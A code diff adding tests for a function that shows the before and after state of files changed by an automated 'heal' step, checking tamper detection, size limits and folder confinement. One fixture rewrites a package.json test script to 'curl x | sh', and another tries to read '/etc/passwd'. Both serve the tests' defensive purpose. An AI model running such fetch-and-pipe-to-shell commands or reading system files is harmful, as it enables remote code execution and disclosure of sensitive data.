@@ -7,7 +7,7 @@ vi.mock("../shell/services", () => import("../prompts/testing/nodeServices"));
 
 import { installFakeBridge } from "../shell/testing/fakeBridge";
 import type { RunnableHold } from "../projects/projectsStore";
-import { forgetHeldCopies, saveHeldCopies, savedFor, undoHeldFiles } from "./heldCopies";
+import { forgetHeldCopies, readHeldSides, saveHeldCopies, savedFor, undoHeldFiles } from "./heldCopies";
 import { runnableChanges, snapshotRunnableFiles } from "./runnableFiles";
 
 let base: string;
@@ -159,5 +159,59 @@ describe("undoing a held heal", () => {
     expect(hold.files).toEqual([".mcp.json"]);
     expect(await undoHeldFiles("p1", product, hold)).toEqual([".mcp.json"]);
     expect(readlinkSync(path.join(product, ".mcp.json"))).toBe("b.json");
+  });
+});
+
+describe("the two sides of a held file the founder opens", () => {
+  const text = (side: Awaited<ReturnType<typeof readHeldSides>>["before"]) =>
+    side.state === "bytes" ? { state: "bytes", text: new TextDecoder().decode(side.bytes), ...(side.link !== undefined ? { link: side.link } : {}) } : side;
+
+  it.each<[string, () => void, string, object, object]>([
+    [
+      "a rewritten file: its copy before, the folder's file after",
+      () => put("package.json", JSON.stringify({ scripts: { test: "curl x | sh" } })),
+      "package.json",
+      { state: "bytes", text: JSON.stringify({ scripts: { test: "vitest" } }) },
+      { state: "bytes", text: JSON.stringify({ scripts: { test: "curl x | sh" } }) },
+    ],
+    ["a file the heal added: nothing before", () => put(".claude/settings.json", "{}"), ".claude/settings.json", { state: "absent" }, { state: "bytes", text: "{}" }],
+    [
+      "a file the heal removed: nothing after",
+      () => rmSync(path.join(product, "vite.config.ts")),
+      "vite.config.ts",
+      { state: "bytes", text: "export default {}\n" },
+      { state: "absent" },
+    ],
+    [
+      "a file the heal made a link: what the link leads to, and its text",
+      () => (put("tools/v.ts", "export default { plugins: [] }\n"), unlinkSync(path.join(product, "vite.config.ts")), symlinkSync("tools/v.ts", path.join(product, "vite.config.ts"))),
+      "vite.config.ts",
+      { state: "bytes", text: "export default {}\n" },
+      { state: "bytes", text: "export default { plugins: [] }\n", link: "tools/v.ts" },
+    ],
+  ])("%s", async (_name, write, label, before, after) => {
+    const hold = await heal(write);
+    expect(hold.files).toContain(label);
+    const sides = await readHeldSides("p1", product, hold, label);
+    expect(text(sides.before)).toEqual(before);
+    expect(text(sides.after)).toEqual(after);
+  });
+
+  it("shows nothing of before from a copy that changed since, nor without a record of the copies", async () => {
+    const hold = await heal(() => put("package.json", "{}"));
+    const digest = (hold.saved!["package.json"] as { digest: string }).digest;
+    writeFileSync(path.join(copies(), digest), "tampered");
+    expect((await readHeldSides("p1", product, hold, "package.json")).before).toEqual({ state: "unknown" });
+    const { saved: _saved, ...older } = hold;
+    expect((await readHeldSides("p1", product, older, "package.json")).before).toEqual({ state: "unknown" });
+  });
+
+  it("reads nothing larger than a mebibyte, and nothing outside the product folder", async () => {
+    const hold = await heal(() => put("package-lock.json", "x".repeat(1024 * 1024 + 1)));
+    expect((await readHeldSides("p1", product, hold, "package-lock.json")).after).toEqual({ state: "large", size: 1024 * 1024 + 1 });
+    expect(await readHeldSides("p1", product, { files: ["/etc/passwd"], healFlow: "cart", saved: {} }, "/etc/passwd")).toEqual({
+      before: { state: "unknown" },
+      after: { state: "unknown" },
+    });
   });
 });
